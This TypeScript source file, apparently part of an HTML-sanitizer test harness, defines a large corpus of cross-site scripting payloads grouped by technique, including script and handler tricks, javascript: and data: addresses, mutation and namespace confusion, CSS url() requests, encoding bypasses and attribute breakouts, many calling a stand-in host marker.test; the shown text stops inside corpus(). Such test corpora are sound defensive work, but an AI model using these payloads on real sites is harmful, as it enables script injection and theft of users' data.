// The hostile markup corpus, grouped by technique; written for this reader, not taken from a list.
// Every payload names its own marker "§" (replaced by a unique id when it is served) in what it
// would run: the page's beacon, a dialog, a navigation or a request to the marker host. Nothing in
// here is a harmless picture from the marker host, so any marker request counts as an execution.

/** Calls the beacon the test defines in every frame. */
const B = "__beacon('§')";
/** The same from inside a frame. */
const T = "top.__beacon('§')";
/** Opens a dialog. */
const A = "alert('§')";
/** A request to the marker host. */
const F = "fetch('//marker.test/§')";
/** A navigation to the marker host. */
const L = "location='//marker.test/§'";
/** The marker host's address, used only where loading it means something ran or was taken over. */
const M = 'http://marker.test/§';

/** A payload whose marker sits inside an encoding: made for each marker. */
type Template = string | ((marker: string) => string);
/**
 * Replaces each occurrence, not just the first: a payload that names its marker twice, such as an
 * image map's name and the usemap that points to it, must get the same id in both places or the
 * two no longer match.
 */
const mark = (text: string, marker: string) => text.replaceAll('§', marker);
/**
 * The marker goes in before the encoding. Once the text is base64 there is no § left to find,
 * which is why such payloads are functions of the marker and not plain strings.
 */
const base64 = (text: string, marker: string) => Buffer.from(mark(text, marker)).toString('base64');
/**
 * Marks first, because encodeURIComponent would turn § itself into %C2%A7 and a later replacement
 * would miss it. It leaves letters, digits, underscores, dots, quotes and round brackets as they
 * are, so B with the marker m0x0 comes out unchanged as __beacon('m0x0'). The angle brackets,
 * spaces and equals signs around it are therefore written as escapes by hand in the templates.
 */
const percent = (text: string, marker: string) => encodeURIComponent(mark(text, marker));

/**
 * The first entry of this and of the other groups has a special part: a sample of one payload per
 * technique takes exactly that one, so a plain, typical form belongs at the top. Script elements
 * inserted through innerHTML do not run by themselves, so some entries reach their code another
 * way, as the text/plain one does through an image's onerror. In the document.write entry B's
 * quotes become &apos;, because a bare single quote would end the string that surrounds it.
 */
const script: Template[] = [
  `<script>${B}</script>`,
  `<script>${A}</script>`,
  `<SCRIPT>${B}</SCRIPT>`,
  `<script type="text/javascript">${B}</script>`,
  `<script type="module">${B}</script>`,
  `<script src="${M}.js"></script>`,
  `<script src=//marker.test/§.js></script>`,
  `<script/src="${M}.js"></script>`,
  `<script\nsrc="${M}.js"></script>`,
  `<script\tsrc=${M}.js></script>`,
  `<script>/*</script><script>*/${B}</script>`,
  `<scr<script>ipt>${B}</scr</script>ipt>`,
  `<<script>${B}//<</script>`,
  `<script>${B}`,
  `<script >${B}</script >`,
  `<script x>${B}</script x>`,
  `<script async defer>${F}</script>`,
  `<script>document.write('<img src=x onerror=${B.replace(/'/g, '&apos;')}>')</script>`,
  `<script>import('${M}.mjs')</script>`,
  `<script>setTimeout("${B}",0)</script>`,
  `<script>new Function("${B}")()</script>`,
  `<script>eval("${B}")</script>`,
  `</script><script>${B}</script>`,
  `</title><script>${B}</script>`,
  `</textarea><script>${B}</script>`,
  `</style><script>${B}</script>`,
  `</noscript><script>${B}</script>`,
  `<!--<script>--><script>${B}</script>`,
  `<![CDATA[<script>${B}</script>]]>`,
  `<script><!--\n${B}//--></script>`,
  `<script>\u2028${B}</script>`,
  `<script>navigator.sendBeacon('${M}')</script>`,
  `<script>window.open('${M}')</script>`,
  `<script>${L}</script>`,
  `<script>top.${L}</script>`,
  `<script type="text/plain" id="x">${B}</script><img src=x onerror="eval(x.textContent)">`,
  `<script src="data:text/javascript,${B}"></script>`,
  `<script src="data:,${B}"></script>`,
  `<script src="blob:${M}"></script>`,
  `<script charset="utf-7">+ADw-script+AD4-${B}+ADw-/script+AD4-</script>`,
];

/**
 * Most handlers stand unquoted, which works because B holds no space, no double quote and no
 * closing angle bracket; giving B one of these would cut the attribute short throughout this list.
 * Where an attribute is given twice the parser keeps the first, so the entry with two onerror
 * handlers runs B and not A. Several entries wait for focus, a pointer, a tap or a scroll, and
 * stay quiet unless the scene or the browser supplies it. The last entry writes B's quotes as \x27
 * because B sits inside a single-quoted string there.
 */
const handlers: Template[] = [
  `<img src=x onerror=${B}>`,
  `<img src="x" onerror="${B}">`,
  `<img src=x onerror="${A}">`,
  `<IMG SRC=x ONERROR=${B}>`,
  `<img src=x:y onerror=${B}//`,
  `<img/src=x/onerror=${B}>`,
  `<img src=x\nonerror=${B}>`,
  `<img src=x onerror\t=\t${B}>`,
  `<img src onerror=${B}>`,
  `<img src="" onerror=${B}>`,
  `<img onload=${B} src="data:image/gif;base64,R0lGODlhAQABAAAAACwAAAAAAQABAAA=">`,
  `<image src=x onerror=${B}>`,
  `<input type=image src=x onerror=${B}>`,
  `<input autofocus onfocus=${B}>`,
  `<input onblur=${B} autofocus><input autofocus>`,
  `<textarea autofocus onfocus=${B}></textarea>`,
  `<select autofocus onfocus=${B}></select>`,
  `<button autofocus onfocus=${B}>b</button>`,
  `<a autofocus href=# onfocus=${B}>a</a>`,
  `<div tabindex=1 autofocus onfocus=${B}>d</div>`,
  `<details open ontoggle=${B}>`,
  `<details ontoggle=${B} open><summary>s</summary></details>`,
  `<video src=x onerror=${B}></video>`,
  `<video><source onerror=${B}></video>`,
  `<audio src=x onerror=${B}></audio>`,
  `<body onload=${B}>`,
  `<body onpageshow=${B}>`,
  `<body onhashchange=${B}>`,
  `<body onresize=${B}>`,
  `<marquee onstart=${B}>m</marquee>`,
  `<div onmouseover=${B} style="position:fixed;inset:0">cover</div>`,
  `<div onpointerenter=${B}>p</div>`,
  `<div onclick=${B}>tap</div>`,
  `<p onanimationstart=${B} style="animation:spin 1s">a</p>`,
  `<p ontransitionend=${B} style="transition:color 1ms" id=t>t</p>`,
  `<div onscroll=${B} style="overflow:auto;height:10px"><br><br><br></div>`,
  `<div onscrollend=${B}>s</div>`,
  `<div popover id=p onbeforetoggle=${B}>p</div><button popovertarget=p>b</button>`,
  `<div oncontentvisibilityautostatechange=${B} style="content-visibility:auto">c</div>`,
  `<object data=x onerror=${B}></object>`,
  `<embed src=x onerror=${B}>`,
  `<link rel=stylesheet href=x onerror=${B}>`,
  `<link rel=preload as=image href=x onload=${B}>`,
  `<track src=x onerror=${B}>`,
  `<form onformdata=${B}><button>b</button></form>`,
  `<img src=x onerror=${B} onerror=${A}>`,
  `<img src=x id=a onerror=${B.replace('§', '§')} name=b>`,
  `<svg><image href=x onerror=${B}></svg>`,
  `<img src=x onerror=&#95;&#95;beacon('§')>`,
  `<img src=x onerror="&#x5f;&#x5f;beacon&#40;'§'&#41;">`,
  `<img src=x onerror=window['__be'+'acon']('§')>`,
  `<img src=x onerror=top['__beacon']\`§\`>`,
  `<img src=x onerror="[].constructor.constructor('${B.replace(/'/g, '\\x27')}')()">`,
];

/**
 * The list mixes bare addresses, meant for a value that lands in an href or src, with whole
 * elements that carry such an address. URL parsing drops leading spaces and control characters,
 * and tabs and line breaks anywhere, so java, a tab and script: still name the same scheme. In the
 * entry with //%0a the slashes open a script comment, and the decoded line break ends it before B.
 * Addresses that open as a document of their own mostly call T, since the beacon is to be reached
 * through top.
 */
const schemes: Template[] = [
  `javascript:${B}`,
  `javascript:${A}`,
  `JaVaScRiPt:${B}`,
  ` javascript:${B}`,
  `\u0001javascript:${B}`,
  `\u0000javascript:${B}`,
  `java\tscript:${B}`,
  `java\nscript:${B}`,
  `java\rscript:${B}`,
  `javascript\t:${B}`,
  `jav&#x09;ascript:${B}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${B}`,
  `javascript&colon;${B}`,
  `javascript://%0a${B}`,
  `javascript:/*--></title></style></textarea></script><img src=x onerror=${B}>*/`,
  `javascript:void(${B})`,
  `javascript:top.__beacon('§')`,
  `javascript:${L}`,
  `vbscript:msgbox("§")`,
  `VBScript:Execute("§")`,
  `livescript:${B}`,
  `mocha:${B}`,
  `data:text/html,<script>${T}</script>`,
  (marker) => `data:text/html;base64,${base64(`<script>${T}</script>`, marker)}`,
  (marker) => `data:text/html;charset=utf-8,%3Cscript%3E${percent(T, marker)}%3C/script%3E`,
  `DATA:text/html,<img src=x onerror=${T}>`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${T}"/>`,
  (marker) =>
    `data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${T}"/>`, marker)}`,
  `data:application/javascript,${B}`,
  `data:text/javascript,${B}`,
  `data:,<script>${T}</script>`,
  `data:text/xml,<x:script xmlns:x="http://www.w3.org/1999/xhtml">${T}</x:script>`,
  `blob:javascript:${B}`,
  `<a href="javascript:${B}" id=j>j</a>`,
  `<a href="JAVASCRIPT:${B}">j</a>`,
  `<a href="  javascript:${B}">j</a>`,
  `<a href="java&#13;script:${B}">j</a>`,
  `<a href="data:text/html,<script>${T}</script>">d</a>`,
  `<a href="vbscript:msgbox(1)" ping="${M}">v</a>`,
  `<a href="/arhiw/?§">in-app path</a>`,
  `<a href="#" onclick="${B}">hash</a>`,
  `<iframe src="javascript:${T}"></iframe>`,
  `<embed src="javascript:${B}">`,
  `<object data="javascript:${B}"></object>`,
  `<img src="javascript:${B}">`,
  `<area href="javascript:${B}">`,
  `feed:javascript:${B}`,
];

/**
 * Inside svg and math the HTML parser follows other rules, which these entries lean on: a
 * self-closing script tag really closes, CDATA sections are recognised, and style content is read
 * as markup instead of raw text. Elements such as foreignObject, desc and title switch back to
 * HTML rules for what they contain, so an img in them becomes an ordinary image with a working
 * onerror.
 */
const svgAndMath: Template[] = [
  `<svg onload=${B}>`,
  `<svg/onload=${B}>`,
  `<svg><script>${B}</script></svg>`,
  `<svg><script href="${M}.js"/></svg>`,
  `<svg><script xlink:href="${M}.js"/></svg>`,
  `<svg><animate onbegin=${B} attributeName=x dur=1s>`,
  `<svg><set onbegin=${B} attributeName=x to=1>`,
  `<svg><animate attributeName=href values="javascript:${B}"/><a><text y=20>t</text></a></svg>`,
  `<svg><a xlink:href="javascript:${B}"><text y=20>x</text></a></svg>`,
  `<svg><a href="javascript:${B}"><rect width=100 height=100 /></a></svg>`,
  `<svg><foreignObject><img src=x onerror=${B}></foreignObject></svg>`,
  `<svg><foreignObject><iframe srcdoc="<script>${T}</script>"></iframe></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${T}'/></svg>#x"/></svg>`,
  `<svg><style>@import '${M}';</style></svg>`,
  `<svg><style><img src=x onerror=${B}></style></svg>`,
  `<svg><title><img src=x onerror=${B}></title></svg>`,
  `<svg><desc><img src=x onerror=${B}></desc></svg>`,
  `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${B}</handler></svg>`,
  `<svg><image href=x onerror=${B} /></svg>`,
  `<svg><feImage href="${M}"/></svg>`,
  `<svg><discard onbegin=${B} /></svg>`,
  `<svg><animatetransform onbegin=${B} attributeName=transform /></svg>`,
  `<math><mtext><img src=x onerror=${B}></mtext></math>`,
  `<math href="javascript:${B}">m</math>`,
  `<math><maction actiontype=statusline xlink:href="javascript:${B}">m</maction></math>`,
  `<math><mi xlink:href="javascript:${B}">x</mi></math>`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${B}></annotation-xml></math>`,
  `<math><mglyph><svg onload=${B}></mglyph></math>`,
  `<math><semantics><annotation-xml encoding="application/xhtml+xml"><script>${B}</script></annotation-xml></semantics></math>`,
  `<math><style><img src=x onerror=${B}></style></math>`,
  `<svg><![CDATA[><img src=x onerror=${B}>]]></svg>`,
  `<svg><desc><![CDATA[</desc><script>${B}</script>]]></svg>`,
];

/**
 * These change meaning with the way they are parsed, or when the result is written out and parsed
 * again. In the first entry a parser with scripting on reads noscript as raw text, so the closing
 * tag within the title ends it and the image becomes real; with scripting off the same characters
 * are just an attribute value. Some entries call nothing: they set ids and names that can shadow
 * properties of the document or of a form, and carry § as a plain value, because corpus() refuses
 * a payload without a marker.
 */
const mutation: Template[] = [
  `<noscript><p title="</noscript><img src=x onerror=${B}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${B}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${B}>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${B}>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${B}>">`,
  `<svg><p><style><a id="</style><img src=1 onerror=${B}>">`,
  `<table><tr><td><style><img src=x onerror=${B}></style>`,
  `<select><style><img src=x onerror=${B}></style></select>`,
  `<xmp><img src=x onerror=${B}></xmp>`,
  `<listing>&lt;img src=x onerror=${B}&gt;</listing>`,
  `<plaintext><img src=x onerror=${B}>`,
  `<iframe><img src=x onerror=${B}></iframe>`,
  `<noembed><img title="</noembed><img src=x onerror=${B}>"></noembed>`,
  `<noframes><img title="</noframes><img src=x onerror=${B}>"></noframes>`,
  `<textarea><img title="</textarea><img src=x onerror=${B}>"></textarea>`,
  `<title><img title="</title><img src=x onerror=${B}>"></title>`,
  `<template><img src=x onerror=${B}></template>`,
  `<template><script>${B}</script></template>`,
  `<template shadowrootmode=open><img src=x onerror=${B}></template>`,
  `<div><template shadowrootmode=closed><script>${B}</script></template></div>`,
  `<a id=__proto__ title=§><a id=__proto__ name=constructor>`,
  `<form id=lab><input name=attributes value=§></form><img name=getElementById>`,
  `<img name=cookie alt=§><img id=defaultView><form name=body></form>`,
  `<a id=ptitle>clobber</a><a id=ptitle name=href href="javascript:${B}">c</a>`,
  `<div id=app>app</div><div id=haryt>post</div><img id=post_view src=x onerror=${B}>`,
  `<keygen autofocus onfocus=${B}>`,
  `<svg><foreignobject><p><style><img src=x onerror=${B}></style></p></foreignobject></svg>`,
  `<img src=x onerror=${B} is=x-y>`,
  `<x-y onclick=${B}>custom</x-y>`,
  `<selectedcontent><img src=x onerror=${B}></selectedcontent>`,
];

/**
 * Code that runs in the framed document calls T, while a handler on the frame element itself, such
 * as onload, runs in the embedding page and calls B. The second entry writes its tags as entities:
 * the attribute is decoded once while the page is parsed, so the frame receives the same document
 * as in the first entry.
 */
const frames: Template[] = [
  `<iframe srcdoc="<script>${T}</script>"></iframe>`,
  `<iframe srcdoc="&lt;script&gt;${T}&lt;/script&gt;"></iframe>`,
  `<iframe srcdoc="<img src=x onerror=${T}>"></iframe>`,
  `<iframe src="${M}"></iframe>`,
  `<iframe src=//marker.test/§></iframe>`,
  `<iframe src="data:text/html,<script>${T}</script>"></iframe>`,
  `<iframe onload=${B}></iframe>`,
  `<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>${T}</script>"></iframe>`,
  `<iframe name=x></iframe><a href="javascript:${B}" target=x>x</a>`,
  `<frameset onload=${B}><frame src="${M}"></frameset>`,
  `<frame src="javascript:${B}">`,
  `<object data="${M}" type="text/html"></object>`,
  `<object type="text/html" data="data:text/html,<script>${T}</script>"></object>`,
  `<embed src="${M}" type="text/html">`,
  `<embed type="image/svg+xml" src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${T}'/>">`,
  `<portal src="${M}"></portal>`,
  `<fencedframe src="${M}"></fencedframe>`,
  `<iframe srcdoc="<iframe srcdoc='&lt;script&gt;${T}&lt;/script&gt;'></iframe>"></iframe>`,
  `<iframe src="about:blank" onload="this.contentWindow.eval('${B.replace(/'/g, '\\x27')}')"></iframe>`,
  `<applet code="${M}"></applet>`,
];

const base: Template[] = [
  `<base href="${M}/">`,
  `<base href=//marker.test/§/>`,
  `<base href="javascript:${B}//">`,
  `<base target=_top><a href="${M}">x</a>`,
  `<BASE HREF="${M}/"><script src=a.js></script>`,
  `<base href="${M}/"><img src=loading.gif>`,
  `<svg><base href="${M}/"/></svg>`,
  `<base href="data:text/html,<script>${T}</script>">`,
  `<head><base href="${M}/"></head>`,
  `<base href="${M}/"><a href=x id=b>relative</a>`,
];

/**
 * The refresh entries need no script: they navigate after 0 seconds. The entry with a
 * Content-Security-Policy cannot loosen a policy the page already has, since a browser enforces
 * all policies together; its script runs only where the page's own policy lets it. The link
 * entries show themselves by a request or connection to the marker host, not by the beacon.
 */
const meta: Template[] = [
  `<meta http-equiv="refresh" content="0;url=${M}">`,
  `<meta http-equiv=refresh content="0; url=javascript:${B}">`,
  `<meta http-equiv="refresh" content="0;URL='data:text/html,<script>${T}</script>'">`,
  `<META HTTP-EQUIV="REFRESH" CONTENT="0;URL=${M}">`,
  `<meta http-equiv="refresh" content="0;url=//marker.test/§">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'"><script>${B}</script>`,
  `<meta http-equiv="set-cookie" content="x=§">`,
  `<meta charset="utf-7">+ADw-script+AD4-${B}+ADw-/script+AD4-`,
  `<meta http-equiv="content-type" content="text/html; charset=utf-7">+ADw-svg onload=${B}+AD4-`,
  `<meta name="referrer" content="unsafe-url"><link rel=prefetch href="${M}">`,
  `<meta http-equiv="x-dns-prefetch-control" content="on"><link rel=dns-prefetch href="//marker.test/§">`,
  `<svg><meta http-equiv=refresh content="0;url=${M}"></svg>`,
  `<link rel=import href="${M}">`,
  `<link rel=stylesheet href="${M}.css">`,
  `<link rel=preconnect href="${M}">`,
  `<link rel=modulepreload href="${M}.js">`,
];

/**
 * A control can belong to a form it does not stand in: form=f ties it to the form with the id f,
 * and a formaction on the button overrides that form's action. Most entries need a submit, a focus
 * or an edit before anything happens. In the one with an input named action, the control shadows
 * the form's own action property, so code that reads form.action gets the element; its marker is
 * just a value.
 */
const forms: Template[] = [
  `<form action="${M}"><input type=submit id=s value=go></form>`,
  `<form action="javascript:${B}"><button>go</button></form>`,
  `<form><button formaction="javascript:${B}">go</button></form>`,
  `<button form=f formaction="javascript:${B}">go</button><form id=f></form>`,
  `<form id=f action="${M}"></form><input form=f type=submit autofocus>`,
  `<form><input type=submit formaction="${M}" autofocus></form>`,
  `<isindex action="javascript:${B}" type=image>`,
  `<isindex formaction="javascript:${B}">`,
  `<form method=post action="${M}"><input name=x value=§></form><script>document.forms[0].submit()</script>`,
  `<input type=image formaction="javascript:${B}" src=x>`,
  `<form><input name=action value=§><input name=submit></form>`,
  `<form action=# onsubmit=${B}><input autofocus></form>`,
  `<form oninput=${B}><input autofocus value=a></form>`,
  `<button onclick=${B} autofocus>b</button>`,
  `<input type=text value="" onfocus=${B} autofocus>`,
  `<input value='x' onchange=${B}>`,
  `<form><textarea name=q onfocus=${B} autofocus></textarea></form>`,
  `<form target=_top action="${M}"><input type=hidden name=z></form>`,
  `<fieldset form=f onfocusin=${B}><input autofocus></fieldset>`,
];

/**
 * Style sheets run no script in current browsers, so most entries give themselves away by a
 * request for the url() they name. Two entries write a CSS escape, and its backslash is doubled
 * here: with a single one, u\rl would hold a carriage return, and \75 is not allowed in a template
 * literal at all. Selectors need something to match: the one on input[value^=a] asks for its
 * picture only if such an input is on the page.
 */
const css: Template[] = [
  `<style>@import '${M}';</style>`,
  `<style>@import url(//marker.test/§);</style>`,
  `<style>body{background:url(${M})}</style>`,
  `<div style="background:url(${M})">s</div>`,
  `<div style="background-image:url('${M}')">s</div>`,
  `<div style="background:url(javascript:${B})">s</div>`,
  `<div style="width:expression(${B})">s</div>`,
  `<div style="-moz-binding:url(${M}#x)">s</div>`,
  `<div style="behavior:url(${M}.htc)">s</div>`,
  `<div style="list-style:url(${M})"><li>l</li></div>`,
  `<div style="cursor:url(${M}),auto">c</div>`,
  `<div style="content:url(${M})">c</div>`,
  `<div style="mask:url(${M})">m</div>`,
  `<div style="border-image:url(${M}) 30">b</div>`,
  `<style>@font-face{font-family:x;src:url(${M})}p{font-family:x}</style><p>f</p>`,
  `<style>*{--x:url(${M});background:var(--x)}</style>`,
  `<style>@keyframes k{}</style><div style="animation:k 1ms" onanimationend=${B}>a</div>`,
  `<style>.page-current{display:none}</style><b>§</b>`,
  `<style>#app{background:url(${M})}</style>`,
  `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999" onclick=${B}>overlay</div>`,
  `<style>input[value^=a]{background:url(${M})}</style>`,
  `<div style="background:url(&quot;${M}&quot;)">e</div>`,
  `<div style="background:u\\rl(${M})">e</div>`,
  `<div style="background:\\75 rl(${M})">e</div>`,
  `<div style=background:url(${M})>u</div>`,
  `<p style="x:\\"><img src=x onerror=${B}>">`,
  `</style><img src=x onerror=${B}>`,
  `<style>@namespace url(${M});</style>`,
  `<svg style="background:url(${M})"></svg>`,
];

const encodings: Template[] = [
  `&lt;script&gt;${B}&lt;/script&gt;`,
  `&#60;img src=x onerror=${B}&#62;`,
  `&#x3c;img src=x onerror=${B}&#x3e;`,
  `&LT;img src=x onerror=${B}&GT;`,
  `&lt img src=x onerror=${B} &gt`,
  (marker) => `%3Cimg%20src%3Dx%20onerror%3D${percent(B, marker)}%3E`,
  `%253Cscript%253E${B}%253C%252Fscript%253E`,
  `\\u003cimg src=x onerror=${B}\\u003e`,
  `\\x3cimg src=x onerror=${B}\\x3e`,
  `\u003cvideo src=x onerror=${B}\u003e`,
  `+ADw-img src=x onerror=${B}+AD4-`,
  `\uFF1Cimg src=x onerror=${B}\uFF1E`,
  `\uFE64script\uFE65${B}\uFE64/script\uFE65`,
  `<scr\u0000ipt>${B}</scr\u0000ipt>`,
  `<img\u0000src=x onerror=${B}>`,
  `<img src=x o\u0000nerror=${B}>`,
  `<img src=x onerror\u000c=${B}>`,
  `<img src=x\u000bonerror=${B}>`,
  `<img src=x\u2028onerror=${B}>`,
  `\uFEFF<img src=x onerror=${B}>`,
  `\ud800<img src=x onerror=${B}>`,
  `<img src=x onerror=${B}>\udfff`,
  `\ud83d\ude00<svg onload=${B}>\ud83d`,
  `<img src=x onerror=${B.replace(/'/g, '&#39;')}>`,
  `<img src=x onerror=${B.replace(/'/g, '&#x27')}>`,
  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${B}">x</a>`,
  `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${B}">x</a>`,
  `<a href="javas&Tab;cript:${B}">x</a>`,
  `<a href="javas&NewLine;cript:${B}">x</a>`,
  `<img src=x onerror="\\u005f\\u005fbeacon('§')">`,
  `<img src=x onerror="${B}"&#x3e;`,
  `&amp;lt;script&amp;gt;${B}`,
  `\u202e<img src=x onerror=${B}>`,
  `<ıframe srcdoc="<script>${T}</script>">`,
  `<İMG SRC=x ONERROR=${B}>`,
  `<ſcript>${B}</ſcript>`,
  `\u00a0<script>${B}</script>`,
  `<img src=x onerror=${B}>`.toUpperCase(),
];

/**
 * Each entry ends, or imitates the end of, the place a value is put into: a quoted attribute, an
 * element, a template literal, a JSON string or a query. Put between the quotes of title="", the
 * first one closes the attribute and the tag, and the image stands beside them. Two entries need
 * care with the escaping of this source: $${'{'}${A}} yields a dollar sign, a brace, A and a
 * closing brace, and \${${B}} yields the same around B, so the reader receives the placeholder as
 * text and nothing is evaluated here.
 */
const breakouts: Template[] = [
  `"><img src=x onerror=${B}>`,
  `'><img src=x onerror=${B}>`,
  `\`><img src=x onerror=${B}>`,
  `" onmouseover="${B}" x="`,
  `' onmouseover='${B}' x='`,
  `" autofocus onfocus="${B}" x="`,
  `"/onerror="${B}"`,
  `x" onerror="${B}`,
  `x' onerror='${B}`,
  `" style="background:url(${M})" x="`,
  `");background:url(${M});("`,
  `') ; background: url('${M}`,
  `x) url(${M}`,
  `</h3><img src=x onerror=${B}><h3>`,
  `</a><img src=x onerror=${B}><a>`,
  `</li></ul><img src=x onerror=${B}>`,
  `</span><script>${B}</script>`,
  `</div></div></div><svg onload=${B}>`,
  `$${'{'}${A}}`,
  `\${${B}}`,
  `\`+${B}+\``,
  `\`;${B};\``,
  `{{constructor.constructor('${B.replace(/'/g, '\\x27')}')()}}`,
  `{{${B}}}`,
  `<%= ${B} %>`,
  `#{${B}}`,
  `{@html '<img src=x onerror=${B}>'}`,
  `"]);${B};//`,
  `\\"]);${B};//`,
  `","onerror":"${B}`,
  `"}]}<img src=x onerror=${B}>`,
  `1&id=2&ady=<img src=x onerror=${B}>`,
  (marker) => `x?ady=%3Cimg%20src%3Dx%20onerror%3D${percent(B, marker)}%3E`,
  `x#/single/?ady=<script>${B}</script>`,
  `../../../arhiw/?x=<svg onload=${B}>`,
  (marker) => `/single/?id=1&ady=%22%3E%3Cimg%20src%3Dx%20onerror%3D${percent(B, marker)}%3E`,
  (marker) => `%22%3E%3Cimg%20src%3Dx%20onerror%3D${percent(B, marker)}%3E`,
  `javascript:/*"/*\`/*' /*</title></style></textarea></noscript></noembed></template></script><svg onload=${B}>*/`,
  `-->"'><img src=x onerror=${B}><!--`,
  `]]><img src=x onerror=${B}>`,
  `?><img src=x onerror=${B}>`,
  `\\';${B};//`,
  `</script><svg/onload=${B}>`,
  `data-run="gozleg" data-args='["<img src=x onerror=${B}>"]'`,
  `" data-run="clang" data-args='["§"]' x="`,
];

/**
 * Used for the div and b entries. At 5 000 levels the div payload has 25 000 characters of opening
 * tags and 30 000 of closing ones, more than the 40 000 a joined markup body may hold, so rounds()
 * gives it a round to itself.
 */
const depth = 5_000;
const oversized: Template[] = [
  `${'<div>'.repeat(depth)}<img src=x onerror=${B}>${'</div>'.repeat(depth)}`,
  `${'<b>'.repeat(depth)}<svg onload=${B}>`,
  `${'<table>'.repeat(600)}<img src=x onerror=${B}>`,
  `${'<a>'.repeat(2_000)}<img src=x onerror=${B}>`,
  `${'<svg>'.repeat(1_000)}<script>${B}</script>`,
  `${'<math><mtext>'.repeat(600)}<img src=x onerror=${B}>`,
  `${'x'.repeat(120_000)}<img src=x onerror=${B}>`,
  `${'\u015f'.repeat(60_000)}<img src=x onerror=${B}>`,
  `<img src=x title="${'a'.repeat(100_000)}" onerror=${B}>`,
  `<img src=x ${'a '.repeat(20_000)}onerror=${B}>`,
  `${'<p>Türkmen halkynyň medeniýeti. </p>'.repeat(3_000)}<img src=x onerror=${B}>`,
  `${'&lt;'.repeat(30_000)}<img src=x onerror=${B}>`,
  `<!--${'-'.repeat(50_000)}--><img src=x onerror=${B}>`,
  `${'<'.repeat(40_000)}img src=x onerror=${B}>`,
];

/**
 * Few of these run anything. They borrow class names, ids and data attributes a page may already
 * react to, or lay a link over a picture. In the first entry usemap and the map's name differ by
 * the prefix user-content-, so the image finds its map only where that prefix has been added to
 * the name; in the second they match as written. An address like /?§ stays on the page's own
 * origin, so following it makes no request to the marker host.
 */
const linksAndFramework: Template[] = [
  `<img src="/img/logo.svg" usemap="#user-content-m§" width="300" height="200"><map name="m§"><area shape="rect" coords="0,0,300,200" href="${M}"></map>`,
  `<img src="/img/logo.svg" usemap="#r§" width="300" height="200"><map name="r§"><area shape="rect" coords="0,0,300,200" href="/?§"></map>`,
  `<map name="n§"><area shape="default" nohref></map><img src="/img/logo.svg" usemap="#n§">`,
  `<area href="${M}" target="_self">`,
  `<a href="${M}" target="_self" class="external">§</a>`,
  `<a href="?§">reload</a>`,
  `<div class="page page-current"><div class="page-content">§</div></div>`,
  `<div class="view view-main">§</div>`,
  `<a class="back" href="#§">back</a>`,
  `<a class="panel-open" data-panel="left">§</a>`,
  `<a class="panel-toggle">§</a>`,
  `<div class="panel panel-left panel-in">§</div>`,
  `<a class="popup-open" data-popup=".popup">§</a><div class="popup modal-in">§</div>`,
  `<div class="sheet-modal modal-in">§</div>`,
  `<a class="tab-link" href="#tab§">§</a><div class="tabs"><div class="tab tab-active" id="tab§">§</div></div>`,
  `<span class="open-prompt first_news">§</span>`,
  `<label for="dilselect">§</label>`,
  `<label for="svalue">§</label>`,
  `<p aria-describedby="ptitle" aria-controls="dilselect">§</p>`,
];

/** The corpus, technique by technique. */
export const PAYLOAD_GROUPS = {
  'script elements and parser tricks': script,
  'event-handler attributes': handlers,
  'javascript:, data: and vbscript: addresses': schemes,
  'SVG and MathML': svgAndMath,
  'mutation and namespace confusion': mutation,
  'srcdoc and frames': frames,
  '<base>': base,
  '<meta http-equiv> and <link>': meta,
  'forms and formaction': forms,
  'CSS and style attributes': css,
  'entity and encoding tricks': encodings,
  'attribute and template-literal breakouts': breakouts,
  'oversized and deeply nested markup': oversized,
  'links, image maps and framework classes': linksAndFramework,
} as const satisfies Record<string, readonly Template[]>;

/**
 * The group titles themselves are the type. PAYLOAD_GROUPS uses satisfies and not a type
 * annotation because an annotation as Record<string, ...> would widen the keys, and this would
 * become plain string.
 */
export type Technique = keyof typeof PAYLOAD_GROUPS;

/**
 * A payload is a recipe, not a text: the same one is armed anew for each field it is served in, so
 * that its marker tells both the field and the payload.
 */
export interface Payload {
  /** position in the corpus, from 0 */
  readonly index: number;
  /**
   * What sample() groups by; the payloads of one technique stand together in the corpus.
   */
  readonly technique: Technique;
  /** the payload as served, with its marker */
  armed(marker: string): string;
}

/** Every payload of the corpus once; a duplicate is refused, so the corpus stays distinct. */
export function corpus(): Payload[] {
  // Holds the armed texts and not the templates, since two functions cannot be compared but what
  // they produce for the same marker can.
  const seen = new Set<string>();
  const list: Payload[] = [];
  // Object.entries types its keys as string, so the cast restores the titles. The groups come in
  // the order they are written above, and that order decides the numbering: a payload inserted
  // early shifts the index of those after it, and with it the numbers in their markers.
  const groups = Object.entries(PAYLOAD_GROUPS) as Array<[Technique, readonly Template[]]>;
  for (const [technique, templates] of groups) {
    for (const template of templates) {
      // Hides the difference between the two kinds of template from callers. The text is made
      // again at each call, so nothing is shared between fields, but an oversized payload costs
      // its full length each time.
      const armed = (marker: string) =>
        typeof template === 'string' ? mark(template, marker) : template(marker);
      // One fixed marker for the whole corpus, so that equal templates give equal probes.
      const probe = armed('m0x0');
      // Refusing, and not skipping, keeps the numbering free of silent gaps in what was meant to
      // be tested. The cut to 80 characters keeps an oversized payload from filling the message.
      if (seen.has(probe)) throw new Error(`The corpus holds a payload twice: ${probe.slice(0, 80)}`);
      // A second marker must change the text. If it does not, the template has lost its §, and an
      // execution could not be traced back to the payload.
      if (probe === armed('m1x1')) throw new Error(`A payload without its marker: ${probe.slice(0, 80)}`);
